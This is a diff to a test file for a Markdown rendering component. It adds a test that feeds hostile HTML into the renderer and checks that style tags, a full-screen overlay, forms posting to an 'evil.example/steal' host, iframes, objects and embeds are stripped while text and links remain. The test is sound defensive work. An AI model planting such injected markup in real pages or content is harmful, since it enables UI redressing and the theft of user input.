@@ -21,7 +21,36 @@ describe("MarkdownView", () => {
     expect(block.querySelectorAll("table td")).toHaveLength(2);
     expect(block.querySelector("del")!.textContent).toBe("gone");
     expect(block.querySelector('a[href="https://example.org"]')).not.toBeNull();
-    expect(block.querySelectorAll('input[type="checkbox"]')).toHaveLength(2);
+    expect([...block.querySelectorAll("li")].map((li) => li.textContent)).toEqual(["☑ done", "☐ todo"]);
+  });
+
+  it("lets nothing through that restyles, submits, reloads or embeds; text and links stay", () => {
+    const transport = new FakeTransport().on("plugin:opener|open_url", null);
+    setTransport(transport);
+    const hostile = [
+      "<style>body { display: none }</style>",
+      '<p style="position: fixed; inset: 0; background: red" class="fixed inset-0 z-[9999]">covered</p>',
+      '<form action="https://evil.example/steal"><input name="q" autofocus value="x"><textarea>t</textarea>',
+      '<select><option>o</option></select><button formaction="https://evil.example/">Go</button></form>',
+      '<iframe srcdoc="<p>inner</p>"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
+      "<svg><style>* { color: red }</style></svg>",
+      "",
+      '<span class="md">styled</span> and [the docs](https://docs.example/a)',
+      "",
+      "```js",
+      "let x = 1;",
+      "```",
+      "",
+      "- [x] task",
+    ].join("\n");
+    const { block } = view(hostile);
+    expect(block.querySelectorAll("style, form, input, textarea, select, button, iframe, object, embed")).toHaveLength(0);
+    expect(block.querySelectorAll("[style], [class]")).toHaveLength(0);
+    expect(block.textContent).toContain("covered");
+    expect(block.textContent).toContain("styled");
+    expect(block.querySelector("pre code")!.textContent).toBe("let x = 1;\n");
+    fireEvent.click(block.querySelector("a")!);
+    expect(transport.callsOf("plugin:opener|open_url")).toEqual([{ url: "https://docs.example/a" }]);
   });
 
   it.each([
